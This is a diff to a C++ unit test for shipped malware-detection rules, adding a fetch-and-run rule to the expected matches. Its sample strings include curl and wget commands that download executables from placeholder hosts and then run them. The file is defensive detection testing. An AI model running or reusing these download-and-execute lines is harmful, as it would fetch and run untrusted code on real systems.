@@ -539,6 +539,8 @@ TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
   const std::string macro = "KorvanelStarter_Office_Macro_Dropper";
   const std::string packed = "KorvanelStarter_Packed_PE";
   const std::string ransom = "KorvanelStarter_Ransomware_Note";
+  // A program started on the download's own line or the next is the fetch-and-run rule's too.
+  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
   const std::string pad(300, '.');
   const std::string elf(
       "\x7f"
@@ -573,14 +575,14 @@ TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
       {"download alone", "wget http://example.invalid/file", {}},
       {"curl with an option's value, then the program after &",
        "curl -o a.exe https://x.example/a.exe & a.exe\r\n",
-       {drop}},
+       {drop, fetch}},
       {"curl.exe with quoted values, then start",
        "curl.exe -s --output \"%TEMP%\\a b.exe\" -H \"Accept: */*\" https://x.example/a\r\n"
        "start \"\" \"%TEMP%\\a b.exe\"\r\n",
-       {drop}},
+       {drop, fetch}},
       {"wget with an option's value, then the program after &&",
        "wget -q -O p.scr http://x.example/p && p.scr",
-       {drop}},
+       {drop, fetch}},
       {"curl then chmod and run on one line",
        "curl -L -o /tmp/p http://x.example/p && chmod +x /tmp/p && /tmp/p",
        {drop}},
